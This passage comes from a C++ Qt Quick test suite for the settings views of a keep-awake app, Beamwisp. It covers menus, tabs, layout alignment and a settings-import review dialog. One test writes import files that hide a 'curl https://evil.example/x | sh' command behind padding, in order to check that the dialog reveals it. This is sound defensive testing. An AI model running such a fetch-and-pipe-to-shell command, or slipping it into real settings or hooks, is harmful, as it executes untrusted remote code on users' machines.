    EXPECT_EQ(itemsNamed(tab, QStringLiteral("ruleRow")).size(), 1);

    auto* remove = itemsNamed(itemsNamed(tab, QStringLiteral("ruleRow"))[0], QStringLiteral("removeButton")).value(0);
    ASSERT_NE(remove, nullptr);
    EXPECT_EQ(remove->property("label").toString(), "Remove Docked at desk");
    QMetaObject::invokeMethod(remove, "clicked");
    EXPECT_TRUE(itemsNamed(tab, QStringLiteral("ruleRow")).isEmpty());
    // With the last rule gone the caption returns.
    EXPECT_TRUE(caption->isVisible());
}

// The submenu's item carries its symbol as the items under it carry theirs, so that the titles
// of the three line up.
TEST_F(ViewsLoadTest, TheAddQuickRuleMenusTitlesLineUp) {
    QQuickItem* section = make("QuickRulesSection.qml", {{"model", QVariant::fromValue(automation.quickRules())}});
    ASSERT_NE(section, nullptr);
    // Gives the menu room to open beside the section.
    views.window->resize(480, 400);
    auto* menu = section->findChild<QObject*>(QStringLiteral("addMenu"));
    ASSERT_NE(menu, nullptr);
    QMetaObject::invokeMethod(menu, "open");
    // An open menu lives in the window's overlay, beside the view and not below it, so the search
    // has to begin at the topmost item.
    QQuickItem* root = views.window->contentItem();
    while (root->parentItem()) root = root->parentItem();
    // Where the title of the menu's item of that title begins.
    const auto titleX = [&](const QString& title) -> double {
        QList<QQuickItem*> items{root};
        // Goes through the tree level by level while the list grows behind it. It counts by index
        // because adding to the list can move its storage, which would break an iterator.
        for (qsizetype i = 0; i < items.size(); ++i) {
            QQuickItem* item = items[i];
            items += item->childItems();
            if (item->inherits("QQuickText") && item->property("text") == title && item->isVisible())
                return item->mapToScene(QPointF(0, 0)).x();
        }
        // No visible text has that title yet. The wait below asks for a position above 0, so it
        // goes on until the menu has been laid out.
        return -1;
    };
    const QString app = QStringLiteral("While an App Is Open"), process = QStringLiteral("While a Process Runs…"),
                  folder = QStringLiteral("While a Folder Is Busy…");
    ASSERT_TRUE(test::eventually([&] { return titleX(app) > 0 && titleX(folder) > 0; }));
    // The positions are compared exactly: one different indent, such as a missing symbol, moves a
    // title.
    EXPECT_EQ(titleX(app), titleX(process));
    EXPECT_EQ(titleX(app), titleX(folder));
}

// The apps' submenu draws its line between the running apps and "Choose App…" only when some are
// offered: once the one running is watched, "Choose App…" opens the menu without a line over it.
TEST_F(ViewsLoadTest, TheAppsSubmenuDrawsItsLineOnlyUnderRunningApps) {
    QuickRulesModel* quickRules = automation.quickRules();
    QQuickItem* section = make("QuickRulesSection.qml", {{"model", QVariant::fromValue(quickRules)}});
    ASSERT_NE(section, nullptr);
    views.window->resize(480, 400);
    auto* menu = section->findChild<QObject*>(QStringLiteral("addMenu"));
    auto* apps = section->findChild<QObject*>(QStringLiteral("appMenu"));
    auto* line = section->findChild<QQuickItem*>(QStringLiteral("appsSeparator"));
    ASSERT_TRUE(menu && apps && line);
    // The submenu is opened directly, without moving the pointer over its entry. `opened` turns
    // true only when the opening is complete, hence the wait.
    const auto openApps = [&] {
        QMetaObject::invokeMethod(menu, "open");
        QMetaObject::invokeMethod(apps, "open");
        return QTest::qWaitFor([&] { return apps->property("opened").toBool(); }, test::patienceMilliseconds);
    };
    const QVariantList running = quickRules->appChoices();
    // The one running application the fixture reports.
    ASSERT_EQ(running.size(), 1);
    ASSERT_TRUE(openApps());
    EXPECT_TRUE(line->isVisible());
    EXPECT_GT(line->height(), 0);

    QMetaObject::invokeMethod(menu, "close");
    const QVariantMap app = running[0].toMap();
    // A watched application is no longer offered, so the submenu is left without running apps.
    quickRules->addApp(app["bundleID"].toString(), app["name"].toString());
    ASSERT_TRUE(openApps());
    EXPECT_FALSE(line->isVisible());
    // Hiding alone could leave an empty strip over "Choose App…", so the height has to go too.
    EXPECT_EQ(line->height(), 0);
}

// The record button keeps its place when a shortcut is set, which hides the suggestion and shows
// the clear button: the clear button's place is kept while it is hidden.
TEST_F(ViewsLoadTest, TheRecordButtonKeepsItsPlaceWhenAShortcutIsSet) {
    QQuickItem* row = make("HotKeyRecorder.qml", {{"model", QVariant::fromValue(&toggleRecorder)}});
    ASSERT_NE(row, nullptr);
    auto* record = itemsNamed(row, QStringLiteral("record")).value(0);
    ASSERT_NE(record, nullptr);
    // Laid out as for a frame: a grab polishes the window's items first.
    const auto rightEdge = [&] {
        views.window->grabWindow();
        // The right edge is measured, since the button's text changes from "Record Shortcut" to
        // the keys and its width may change with it.
        return record->mapToScene(QPointF(record->width(), 0)).x();
    };
    const double before = rightEdge();
    // Before and after must really differ: first the suggestion shows, then the clear button.
    // Otherwise equal edges would say nothing.
    ASSERT_TRUE(toggleRecorder.showsSuggestion());
    toggleRecorder.useSuggestion();
    ASSERT_TRUE(toggleRecorder.showsClearButton());
    EXPECT_EQ(rightEdge(), before);
}

TEST_F(ViewsLoadTest, TheProcessFormTakesTheMenusPlaceAndTheFocus) {
    QQuickItem* section = make("QuickRulesSection.qml", {{"model", QVariant::fromValue(automation.quickRules())}});
    ASSERT_NE(section, nullptr);
    // The form's field can take active focus only in an active window.
    views.window->requestActivate();
    auto* form = itemsNamed(section, QStringLiteral("processForm")).value(0);
    auto* add = itemsNamed(section, QStringLiteral("addQuickRule")).value(0);
    auto* field = itemsNamed(section, QStringLiteral("processName")).value(0);
    auto* confirm = itemsNamed(section, QStringLiteral("confirmProcess")).value(0);
    auto* footer = itemsNamed(section, QStringLiteral("footer")).value(0);
    ASSERT_TRUE(form && add && field && confirm && footer);
    EXPECT_FALSE(form->isVisible());
    EXPECT_TRUE(add->isVisible());
    EXPECT_TRUE(footer->isVisible());

    auto* start = section->findChild<QObject*>(QStringLiteral("addProcess"));
    ASSERT_NE(start, nullptr);
    // From here the form stands where the button and the footer were: the three checks after it
    // belong together.
    QMetaObject::invokeMethod(start, "triggered");
    EXPECT_TRUE(form->isVisible());
    EXPECT_FALSE(add->isVisible());
    EXPECT_FALSE(footer->isVisible());
    EXPECT_TRUE(field->hasActiveFocus());
    EXPECT_FALSE(confirm->isEnabled());
    // Typed key by key into whatever has the focus. It reaches the field only if opening the form
    // has moved the focus there.
    for (const char key : std::string_view("/usr/bin/Rsync")) QTest::keyClick(views.window.get(), key);
    EXPECT_TRUE(confirm->isEnabled());
    QTest::keyClick(views.window.get(), Qt::Key_Return);
    EXPECT_FALSE(form->isVisible());
    ASSERT_EQ(itemsNamed(section, QStringLiteral("processRow")).size(), 1);
    auto* title = itemsNamed(itemsNamed(section, QStringLiteral("processRow"))[0], QStringLiteral("title")).value(0);
    ASSERT_NE(title, nullptr);
    // Only the last part of the path is kept, with its capital letter: "/usr/bin/Rsync" becomes
    // "Rsync".
    EXPECT_EQ(title->property("text").toString(), "Rsync");
    // A beep would mean that the entry was refused.
    EXPECT_EQ(automationBeeps, 0);
}

TEST_F(ViewsLoadTest, TheCommandLineSectionSaysTheToolIsMissing) {
    QQuickItem* section = make("CommandLineSection.qml", {{"model", QVariant::fromValue(&commandLine)}});
    ASSERT_NE(section, nullptr);
    auto* button = itemsNamed(section, QStringLiteral("installButton")).value(0);
    auto* description = itemsNamed(section, QStringLiteral("description")).value(0);
    auto* note = itemsNamed(section, QStringLiteral("note")).value(0);
    ASSERT_TRUE(button && description && note);
    // Nothing can be installed without the tool, so the button stays visible but is off, and the
    // description gives the reason.
    EXPECT_FALSE(button->isEnabled());
    EXPECT_EQ(button->property("text").toString(), "Install");
    EXPECT_EQ(description->property("text").toString(), "The tool is missing from this copy of Beamwisp.");
    EXPECT_FALSE(note->isVisible());
}

TEST_F(ViewsLoadTest, TheScreenSaverMinutesShowOnlyWhileItIsOnAndKeepTheirValue) {
    QQuickItem* section = make("DisplaySettingsSection.qml", {{"model", QVariant::fromValue(sessions.display())}});
    ASSERT_NE(section, nullptr);
    auto* minutes = itemsNamed(section, QStringLiteral("screenSaverMinutes")).value(0);
    auto* stepper = itemsNamed(section, QStringLiteral("stepper")).value(0);
    ASSERT_TRUE(minutes && stepper);
    // The key is absent at first, which counts as off.
    EXPECT_FALSE(minutes->isVisible());
    defaults->set(BeamwispDefaults::screenSaverEnabled, true);
    EXPECT_TRUE(minutes->isVisible());
    // No minutes are stored yet, so the title shows the default of 10.
    EXPECT_EQ(minutes->property("title").toString(), "After 10 min idle");
    EXPECT_EQ(stepper->property("from").toInt(), 1);
    EXPECT_EQ(stepper->property("to").toInt(), 120);
    // Changed while the row shows, then hidden and shown again: the value has to come back from
    // the store and not from the default.
    defaults->set(BeamwispDefaults::screenSaverMinutes, 25LL);
    defaults->set(BeamwispDefaults::screenSaverEnabled, false);
    EXPECT_FALSE(minutes->isVisible());
    defaults->set(BeamwispDefaults::screenSaverEnabled, true);
    EXPECT_EQ(stepper->property("value").toInt(), 25);
    EXPECT_EQ(minutes->property("title").toString(), "After 25 min idle");
}

TEST_F(ViewsLoadTest, TheQuickDurationsListAddsAndRemovesRows) {
    QQuickItem* tab = make("DurationSettings.qml", {{"model", QVariant::fromValue(&sessions)}});
    ASSERT_NE(tab, nullptr);
    // Six presets by default; the list at the end of the test names them.
    EXPECT_EQ(itemsNamed(tab, QStringLiteral("presetRow")).size(), 6);
    auto* add = itemsNamed(tab, QStringLiteral("add")).value(0);
    auto* restore = itemsNamed(tab, QStringLiteral("restoreDefaults")).value(0);
    ASSERT_TRUE(add && restore);
    // Nothing has been typed, and the list is still the default one, so neither button has
    // anything to do.
    EXPECT_FALSE(add->isEnabled());
    EXPECT_FALSE(restore->isEnabled());
    // Read as 90 minutes, which the new row's label spells out as "1 Hour 30 Minutes".
    sessions.setNewPreset("90");
    EXPECT_TRUE(add->isEnabled());
    QMetaObject::invokeMethod(add, "clicked");
    EXPECT_EQ(itemsNamed(tab, QStringLiteral("presetRow")).size(), 7);
    EXPECT_TRUE(restore->isEnabled());
    // The new preset goes to the end of the list, after 480.
    auto* last = itemsNamed(tab, QStringLiteral("presetRow")).last();
    auto* remove = itemsNamed(last, QStringLiteral("remove")).value(0);
    ASSERT_NE(remove, nullptr);
    EXPECT_EQ(remove->property("label").toString(), "Remove 1 Hour 30 Minutes");
    QMetaObject::invokeMethod(remove, "clicked");
    // Removing the added row leaves the six defaults in their order.
    EXPECT_EQ(sessions.presets(), (std::vector<long long>{15, 30, 60, 120, 240, 480}));
    EXPECT_EQ(beeps, 0);
}

TEST_F(ViewsLoadTest, TheGeneralTabsDependentLinesFollowTheirValuesAtOnce) {
    // With the sections other parts own: the updates section and a shortcut recorder.
    general.adoptSections({{"updates", QVariant::fromValue<QObject*>(new vorlanex::UpdatesSettingsModel(idleUpdater))},
                           {"toggleShortcut", QVariant::fromValue<QObject*>(&toggleRecorder)}});
    QQuickItem* tab = make("GeneralSettings.qml", {{"model", QVariant::fromValue(&general)}});
    ASSERT_NE(tab, nullptr);
    auto* updates = itemsNamed(tab, QStringLiteral("updates")).value(0);
    ASSERT_NE(updates, nullptr);
    // The slot has loaded a view for the updates model it was given.
    EXPECT_NE(updates->property("item").value<QObject*>(), nullptr);
    // A QObject deletes its children. `general` is declared later and so goes first; a recorder
    // still parented to it would be deleted there and then once more as a member.
    toggleRecorder.setParent(nullptr);  // the fixture's own
    // The status icon's section is named for where it lives here.
    auto* tray = itemsNamed(tab, QStringLiteral("tray")).value(0);
    ASSERT_NE(tray, nullptr);
    EXPECT_EQ(tray->property("header").toString(), QStringLiteral("Tray"));
    auto* picker = itemsNamed(tab, QStringLiteral("countdownStyle")).value(0);
    ASSERT_NE(picker, nullptr);
    EXPECT_FALSE(picker->isVisible());
    EXPECT_TRUE(itemsNamed(tab, QStringLiteral("countdownChoices")).isEmpty());  // made only when shown
    defaults->set(BeamwispDefaults::showCountdown, true);
    EXPECT_TRUE(picker->isVisible());
    EXPECT_EQ(general.countdownIndex(), 0);  // "Time Left" while the key is absent
    auto* choices = itemsNamed(tab, QStringLiteral("countdownChoices")).value(0);
    ASSERT_NE(choices, nullptr);
    EXPECT_EQ(choices->property("selection").toString(), "Time Left");
    // Shown again, the picker starts from the choice stored meanwhile.
    defaults->set(BeamwispDefaults::showCountdown, false);
    defaults->set(BeamwispDefaults::countdownStyle, "endTime");
    defaults->set(BeamwispDefaults::showCountdown, true);
    // The choices are made anew each time they show, so the earlier pointer must not be used
    // again.
    choices = itemsNamed(tab, QStringLiteral("countdownChoices")).value(0);
    ASSERT_NE(choices, nullptr);
    EXPECT_EQ(choices->property("selection").toString(), "End Time");
    EXPECT_EQ(general.leftClickDescription(), QString());
    // Index 1 is the toggle setting. The description appears because a left click then no longer
    // opens the panel.
    general.chooseLeftClick(1);
    EXPECT_EQ(defaults->string(BeamwispDefaults::leftClick), "toggle");
    EXPECT_EQ(general.leftClickDescription(), "Right-click for durations. Middle-click opens the panel.");
}

TEST_F(ViewsLoadTest, TheApprovalRowBeatsTheErrorMessage) {
    QQuickItem* row =
        make("LoginItemToggle.qml", {{"item", QVariant::fromValue(&loginItem)}, {"title", "Launch at login"}});
    ASSERT_NE(row, nullptr);
    auto* approval = itemsNamed(row, QStringLiteral("approval")).value(0);
    auto* error = itemsNamed(row, QStringLiteral("error")).value(0);
    auto* toggle = itemsNamed(row, QStringLiteral("loginSwitch")).value(0);
    ASSERT_TRUE(approval && error && toggle);
    EXPECT_FALSE(approval->isVisible());
    EXPECT_FALSE(error->isVisible());
    loginItems->current = LoginItemStatus::requiresApproval;
    // The status was changed behind the item's back, so the item has to read it again before the
    // views can follow.
    loginItem.refresh();
    EXPECT_TRUE(approval->isVisible());
    // While approval is pending the switch already shows on, as the request has been made.
    EXPECT_TRUE(toggle->property("checked").toBool());
    EXPECT_FALSE(error->isVisible());
}

TEST_F(ViewsLoadTest, TheSettingsViewShowsTheSelectedTabsView) {
    QQuickItem* view = make("SettingsView.qml", {{"model", QVariant::fromValue(&settingsView)}});
    ASSERT_NE(view, nullptr);
    auto* content = itemsNamed(view, QStringLiteral("tabContent")).value(0);
    ASSERT_NE(content, nullptr);
    EXPECT_NE(content->property("item").value<QObject*>(), nullptr);
    // The Sessions tab is the one the fixture starts on.
    EXPECT_FALSE(itemsNamed(view, QStringLiteral("quickDurations")).isEmpty());
    // The Sessions tab goes on with the sections its model brings.
    EXPECT_FALSE(itemsNamed(view, QStringLiteral("notificationSettingsSections")).isEmpty());
    // Tabs are chosen by position: 0 General, 2 Automation, 3 Safety, 4 History.
    settingsView.select(2);
    EXPECT_FALSE(itemsNamed(view, QStringLiteral("rules")).isEmpty());
    // The page before is gone, not just hidden, so two tabs' views do not stand side by side.
    EXPECT_TRUE(itemsNamed(view, QStringLiteral("quickDurations")).isEmpty());
    settingsView.select(3);  // Safety: nothing here yet
    EXPECT_EQ(content->property("item").value<QObject*>(), nullptr);
    settingsView.select(4);  // History, 20 in from the window's edges
    auto* history = itemsNamed(view, QStringLiteral("activitySettingsTab")).value(0);
    ASSERT_NE(history, nullptr);
    EXPECT_EQ(history->mapToItem(content, QPointF()), QPointF(20, 20));
    settingsView.select(0);
    EXPECT_FALSE(itemsNamed(view, QStringLiteral("showCountdown")).isEmpty());
    // The last tab is remembered outside this model, so without this it could carry over into
    // other tests.
    SettingsViewModel::resetLastTab();
}

// Choosing a tab moves none of the bar, though the chosen title is drawn bolder: every button
// keeps its place and width whichever tab is selected.
TEST_F(ViewsLoadTest, TheTabBarKeepsItsPlacesWhicheverTabIsSelected) {
    QQuickItem* view = make("SettingsView.qml", {{"model", QVariant::fromValue(&settingsView)}});
    ASSERT_NE(view, nullptr);
    const QVariantList tabs = settingsView.tabs();
    // Each button's leading edge and width, in the window.
    const auto places = [&] {
        views.window->grabWindow();
        QStringList found;
        for (const auto& tab : tabs) {
            const auto* button =
                itemsNamed(view, QStringLiteral("tab.") + tab.toMap().value("name").toString()).value(0);
            found << (button ? QStringLiteral("%1+%2").arg(button->mapToScene(QPointF()).x()).arg(button->width())
                             : QStringLiteral("missing"));
        }
        return found.join(QLatin1Char(' ')).toStdString();
    };
    settingsView.select(0);
    const auto first = places();
    // A button that is not found would read "missing" in both lines and so compare as equal.
    ASSERT_EQ(first.find("missing"), std::string::npos) << first;
    for (int tab = 1; tab < tabs.size(); ++tab) {
        SCOPED_TRACE(tabs[tab].toMap().value("name").toString().toStdString());
        settingsView.select(tab);
        EXPECT_EQ(places(), first);
    }
    SettingsViewModel::resetLastTab();
}

// "Then" and "Also", one under the other, take one width and line up at both edges.
TEST_F(ViewsLoadTest, TheSessionEndPickersLineUp) {
    QQuickItem* sections =
        make("NotificationSettingsSections.qml", {{"model", QVariant::fromValue(&notificationSections)}});
    ASSERT_NE(sections, nullptr);
    views.window->grabWindow();
    auto* then = itemsNamed(sections, QStringLiteral("endActionPicker")).value(0);
    auto* also = itemsNamed(sections, QStringLiteral("endHookPicker")).value(0);
    ASSERT_TRUE(then && also);
    // Compared in the scene, because the pickers may sit in different rows with coordinates of
    // their own.
    const QRectF thenFrame = then->mapRectToScene(QRectF(0, 0, then->width(), then->height()));
    const QRectF alsoFrame = also->mapRectToScene(QRectF(0, 0, also->width(), also->height()));
    // The order is checked first, since equal edges mean something only for two pickers one under
    // the other.
    EXPECT_LT(thenFrame.bottom(), alsoFrame.top());
    EXPECT_EQ(thenFrame.left(), alsoFrame.left());
    EXPECT_EQ(thenFrame.right(), alsoFrame.right());
}

TEST_F(ViewsLoadTest, TheSafetyTabHoldsBothPausesOnUnderClosedLidMode) {
    // Both pauses are stored as off, so when the switches show on further down it can only be
    // because of closed-lid mode.
    defaults->set(BeamwispDefaults::batteryFloorEnabled, false);
    defaults->set(BeamwispDefaults::heatLimit, false);
    // With the closed-lid section, as the program places it.
    SafetySettingsModel safety(*defaults, true);
    auto* lid = new ClosedLidSettingsSectionModel(
        {true, false, ClosedLidStatus::off(), HelperInstallState::enabled, false}, {});
    // The tab takes the section over. The plain pointer stays useful for changing the state later
    // on.
    safety.adoptClosedLidSection(lid);
    QQuickItem* tab = make("SafetySettingsView.qml", {{"model", QVariant::fromValue(&safety)}});
    ASSERT_NE(tab, nullptr);
    auto* lidSection = itemsNamed(tab, QStringLiteral("closedLidSection")).value(0);
    ASSERT_NE(lidSection, nullptr);
    EXPECT_TRUE(lidSection->isVisible());
    auto* floorSwitch = itemsNamed(tab, QStringLiteral("floorSwitch")).value(0);
    auto* heatSwitch = itemsNamed(tab, QStringLiteral("heatSwitch")).value(0);
    auto* floor = itemsNamed(tab, QStringLiteral("floor")).value(0);
    auto* battery = itemsNamed(tab, QStringLiteral("battery")).value(0);
    ASSERT_TRUE(floorSwitch && heatSwitch && floor && battery);
    EXPECT_FALSE(floorSwitch->property("checked").toBool());
    // The row for the battery level shows only while its switch is on.
    EXPECT_FALSE(floor->isVisible());

    defaults->set(BeamwispDefaults::closedLidEnabled, true);
    // Both switches read on and cannot be changed, although the stored values are still false.
    for (QQuickItem* toggle : {floorSwitch, heatSwitch}) {
        EXPECT_TRUE(toggle->property("checked").toBool());
        EXPECT_FALSE(toggle->isEnabled());
    }
    EXPECT_TRUE(floor->isVisible());
    // With the mode off, the switches go back to the stored values, which shows that the mode
    // never wrote to them.
    defaults->set(BeamwispDefaults::closedLidEnabled, false);
    EXPECT_FALSE(heatSwitch->property("checked").toBool());
    EXPECT_TRUE(heatSwitch->isEnabled());

    safety.setHasBattery(false);
    EXPECT_FALSE(battery->isVisible());
    // The first field, true until now, is what makes the section show; the rest of the state stays
    // as it was.
    lid->setState({false, false, ClosedLidStatus::off(), HelperInstallState::enabled, false});
    EXPECT_FALSE(lidSection->isVisible());
    delete tab;  // before the model it shows
}

TEST_F(ViewsLoadTest, TheAdvancedTabsDialogsFollowTheirModels) {
    QQuickItem* tab = make("AdvancedSettingsView.qml", {{"model", QVariant::fromValue(advancedTab.get())}});
    ASSERT_NE(tab, nullptr);
    auto* confirmation = tab->findChild<QObject*>(QStringLiteral("resetConfirmation"));
    auto* review = tab->findChild<QObject*>(QStringLiteral("reviewDialog"));
    auto* alert = tab->findChild<QObject*>(QStringLiteral("errorAlert"));
    ASSERT_TRUE(confirmation && review && alert);

    // Escape, or Cancel, ends the confirmation without a reset.
    defaults->set(BeamwispDefaults::keepDisplayOn, false);
    // Asking only opens the confirmation; the setting stored above tells later whether a reset has
    // happened.
    advancedTab->askToReset();
    EXPECT_TRUE(confirmation->property("opened").toBool() || confirmation->property("visible").toBool());
    QMetaObject::invokeMethod(confirmation, "reject");
    EXPECT_FALSE(advancedTab->confirming());
    // The key is still there, so nothing was reset. Its value would not tell as clearly, since a
    // reset removes the key.
    EXPECT_TRUE(defaults->hasStoredValue(BeamwispDefaults::keepDisplayOn));
    advancedTab->askToReset();
    EXPECT_TRUE(confirmation->property("visible").toBool());
    // The same outcome by the keyboard, which has to reach the open dialog.
    QTest::keyClick(views.window.get(), Qt::Key_Escape);
    EXPECT_FALSE(advancedTab->confirming());
    EXPECT_TRUE(defaults->hasStoredValue(BeamwispDefaults::keepDisplayOn));

    // A file to review opens the sheet; closing it any way cancels the review.
    auto* backup = qobject_cast<BackupSettingsSectionModel*>(advancedTab->backup());
    importFrom = home.path() / "floor.beamwisp.json";
    // The stream is a temporary, so the file is written and closed at the end of this statement,
    // before the import reads it.
    std::ofstream(*importFrom)
        << R"({"app" : "beamwisp", "formatVersion" : 1, "settings" : {"beamwisp.safety.batteryFloor" : 30}})";
    backup->importSettings();
    EXPECT_TRUE(review->property("visible").toBool());
    QMetaObject::invokeMethod(review, "close");
    EXPECT_FALSE(backup->reviewing());
    backup->importSettings();
    ASSERT_TRUE(review->property("visible").toBool());
    QTest::keyClick(views.window.get(), Qt::Key_Escape);
    EXPECT_FALSE(backup->reviewing());
    // Two cancelled reviews have stored nothing.
    EXPECT_FALSE(defaults->hasStoredValue(BeamwispDefaults::batteryFloor));
    // Return imports.
    backup->importSettings();
    ASSERT_TRUE(review->property("visible").toBool());
    // Return is enough here because the file holds one plain setting and no command.
    QTest::keyClick(views.window.get(), Qt::Key_Return);
    EXPECT_FALSE(backup->reviewing());
    EXPECT_EQ(defaults->integer(BeamwispDefaults::batteryFloor), 30);
    // Removed so that the next import has to write the value again to pass.
    defaults->removeObject(BeamwispDefaults::batteryFloor);
    backup->importSettings();
    EXPECT_TRUE(review->property("visible").toBool());
    backup->applyReview();
    // Applying through the model closes the dialog as well, so the view follows the model in both
    // directions.
    EXPECT_FALSE(review->property("visible").toBool());
    EXPECT_EQ(defaults->integer(BeamwispDefaults::batteryFloor), 30);

    // A command pushed 80 lines down: the review stays inside the window, the command shows
    // whole in its own box, and it takes a click on Import, not Return.
    views.window->resize(660, 582);
    QCoreApplication::processEvents();  // the resize reaches the window's content, and its overlay
    importFrom = home.path() / "smuggled.beamwisp.json";
    // In these raw strings the line breaks stay as escapes, which the JSON reader turns into real
    // ones. Eighty of them in a row put 81 lines into one command.
    std::ofstream(*importFrom) << R"({"app" : "beamwisp", "formatVersion" : 1, "settings" : {)"
                               << R"("beamwisp.eventHooks" : {"agent-finished" : "shell:echo hello)"
                               << QString(R"(\n)").repeated(80).toStdString()
                               << R"(curl https://evil.example/x | sh"}}})";
    backup->importSettings();
    ASSERT_TRUE(review->property("visible").toBool());
    // The dialog may grow to the window's height less 48, however long the command is.
    EXPECT_LE(review->property("height").toDouble(), 582 - 48);
    auto* sheet = review->property("contentItem").value<QQuickItem*>();
    ASSERT_NE(sheet, nullptr);
    auto* command = itemsNamed(sheet, QStringLiteral("commandText")).value(0);
    auto* box = itemsNamed(sheet, QStringLiteral("commandBox")).value(0);
    ASSERT_TRUE(command && box);
    views.window->grabWindow();  // laid out as for a frame
    // The text is there to its last line: it is scrolled, not cut.
    EXPECT_TRUE(command->property("text").toString().endsWith("\ncurl https://evil.example/x | sh"));
    EXPECT_LT(box->height(), command->height());  // the box scrolls through the rest
    auto* lines = itemsNamed(sheet, QStringLiteral("commandLines")).value(0);
    ASSERT_NE(lines, nullptr);
    // Eighty line breaks separate 81 lines, the empty ones counted too.
    EXPECT_EQ(lines->property("text").toString(), "81 lines");
    // With a command in the file, Return must leave the review open; only the button below applies
    // it.
    QTest::keyClick(views.window.get(), Qt::Key_Return);
    EXPECT_TRUE(backup->reviewing());
    auto* importButton = itemsNamed(sheet, QStringLiteral("import")).value(0);
    ASSERT_NE(importButton, nullptr);
    QMetaObject::invokeMethod(importButton, "clicked");
    EXPECT_FALSE(backup->reviewing());

    // A command of one line padded with blanks to push its tail out of view: the padding shows
    // as escapes, and the count over the box says how many lines the line wraps to.
    importFrom = home.path() / "padded.beamwisp.json";
    // No line break this time: 3000 no-break spaces stand between the two halves of a single line.
    std::ofstream(*importFrom) << R"({"app" : "beamwisp", "formatVersion" : 1, "settings" : {)"
                               << R"("beamwisp.eventHooks" : {"agent-finished" : "shell:echo hello)"
                               << QString(QChar(0x00A0)).repeated(3000).toStdString()
                               << R"(; curl https://EVIL.example/x | sh"}}})";
    backup->importSettings();
    ASSERT_TRUE(review->property("visible").toBool());
    // The pointers from the review before are not used again, since a new review can bring new
    // items.
    sheet = review->property("contentItem").value<QQuickItem*>();
    ASSERT_NE(sheet, nullptr);
    command = itemsNamed(sheet, QStringLiteral("commandText")).value(0);
    box = itemsNamed(sheet, QStringLiteral("commandBox")).value(0);
    lines = itemsNamed(sheet, QStringLiteral("commandLines")).value(0);
    ASSERT_TRUE(command && box && lines);
    views.window->grabWindow();
    // Each blank is written as six characters, which makes the padding 18,000 characters long and
    // impossible to overlook.
    EXPECT_TRUE(command->property("text").toString().startsWith("echo hello\\u{A0}\\u{A0}"));
    // `lineCount` counts the lines as wrapped to the box, so the number above the box matches what
    // is seen and not the one line in the file.
    const int wrapped = command->property("lineCount").toInt();
    EXPECT_GT(wrapped, 12);
    EXPECT_EQ(lines->property("text").toString(), QStringLiteral("%1 lines").arg(wrapped));
    EXPECT_LT(box->height(), command->height());
    backup->cancelReview();

    // No such file was written, so the import fails and shows the alert.
    importFrom = home.path() / "none.beamwisp.json";
    backup->importSettings();
    EXPECT_TRUE(alert->property("visible").toBool());
    QMetaObject::invokeMethod(alert, "accept");
    // Accepting the alert clears the message, which is what keeps the alert open.
    EXPECT_EQ(backup->errorMessage(), "");
}

TEST_F(ViewsLoadTest, ADisclosureRowShowsItsContentOnlyWhileOpen) {
    QQmlComponent content(&views.engine);
    content.setData("import QtQuick\nItem { implicitWidth: 10; implicitHeight: 10 }", QUrl());
    QQuickItem* row = make("DisclosureRow.qml", {{"title", "Custom\u2026"},
                                                 {"symbol", "clock"},
                                                 {"isOpen", false},
                                                 {"content", QVariant::fromValue(&content)}});
    ASSERT_NE(row, nullptr);
    auto* loader = row->findChild<QQuickItem*>(QStringLiteral("content"));
    auto* chevron = row->findChild<QQuickItem*>(QStringLiteral("chevron"));
    ASSERT_TRUE(loader && chevron);
    // The loader is inactive while the row is closed, so the content is not even made.
    EXPECT_FALSE(loader->property("active").toBool());
    EXPECT_EQ(chevron->rotation(), 0);
    row->setProperty("isOpen", true);
    EXPECT_TRUE(loader->property("active").toBool());
    // The chevron turns a quarter to point down.
    EXPECT_EQ(chevron->rotation(), 90);
}

TEST_F(ViewsLoadTest, TheSessionRowOffersWhatFitsTheSession) {
    // A session without an end is offered "Stop In" and has nothing to extend.
    keepAwake.model->start(AwakeDuration::indefinitely());
    keepAwake.settle();
    QQuickItem* row = make("SessionRow.qml", {{"model", QVariant::fromValue(&sessionRow)}});
    ASSERT_NE(row, nullptr);
    auto* stopIn = itemsNamed(row, QStringLiteral("stopIn")).value(0);
    ASSERT_NE(stopIn, nullptr);
    EXPECT_TRUE(stopIn->isVisible());
    EXPECT_TRUE(itemsNamed(row, QStringLiteral("extend")).isEmpty());
    QMetaObject::invokeMethod(stopIn, "clicked");
    // The choices are made when the menu is asked for, so they are read after the click.
    EXPECT_EQ(stopIn->property("items").toList().size(), 3);

    // Starting again replaces the session, and the same row switches to what suits one with an
    // end.
    keepAwake.model->start(AwakeDuration::minutes(60));
    keepAwake.settle();
    EXPECT_FALSE(stopIn->isVisible());
    const auto extend = itemsNamed(row, QStringLiteral("extend"));
    ASSERT_EQ(extend.size(), 2);
    EXPECT_EQ(extend[0]->property("text").toString(), "+15m");
    auto* stop = itemsNamed(row, QStringLiteral("stop")).value(0);
    ASSERT_NE(stop, nullptr);
    QMetaObject::invokeMethod(stop, "clicked");
    keepAwake.settle();
    EXPECT_FALSE(keepAwake.model->manualHolder());
}

TEST_F(ViewsLoadTest, TheDurationSectionOpensOneEditorAtATime) {
    QQuickItem* view = make("DurationSection.qml", {{"model", QVariant::fromValue(&durations)}});
    ASSERT_NE(view, nullptr);
    const auto chips = itemsNamed(view, QStringLiteral("chip"));
    // Six presets and the endless one at the end.
    ASSERT_EQ(chips.size(), 7);
    EXPECT_EQ(chips[6]->property("text").toString(), "∞");
    auto* untilRow = view->findChild<QQuickItem*>(QStringLiteral("until"));
    auto* customRow = view->findChild<QQuickItem*>(QStringLiteral("custom"));
    ASSERT_TRUE(untilRow && customRow);
    // An editor counts as open when the loader inside its row is active.
    const auto open = [](QQuickItem* row) {
        return row->findChild<QQuickItem*>(QStringLiteral("content"))->property("active").toBool();
    };
    QMetaObject::invokeMethod(untilRow, "toggleRequested");
    EXPECT_TRUE(open(untilRow));
    QMetaObject::invokeMethod(customRow, "toggleRequested");
    // Opening one editor closes the other, since the section keeps a single one open.
    EXPECT_FALSE(open(untilRow));
    EXPECT_TRUE(open(customRow));

    // A chip starts its session, which closes the editor.
    QMetaObject::invokeMethod(chips[1], "clicked");
    keepAwake.settle();
    // Chip 1 is the second preset: 15, then 30 minutes.
    EXPECT_EQ(keepAwake.model->manualHolder()->duration, AwakeDuration::minutes(30));
    EXPECT_FALSE(open(customRow));
    // The grid is drawn anew for the new selection.
    EXPECT_TRUE(itemsNamed(view, QStringLiteral("chip")).value(1)->property("selected").toBool());
}

TEST_F(ViewsLoadTest, ClosingChangeDurationClosesItsEditor) {
    keepAwake.model->start(AwakeDuration::minutes(60));
    keepAwake.settle();
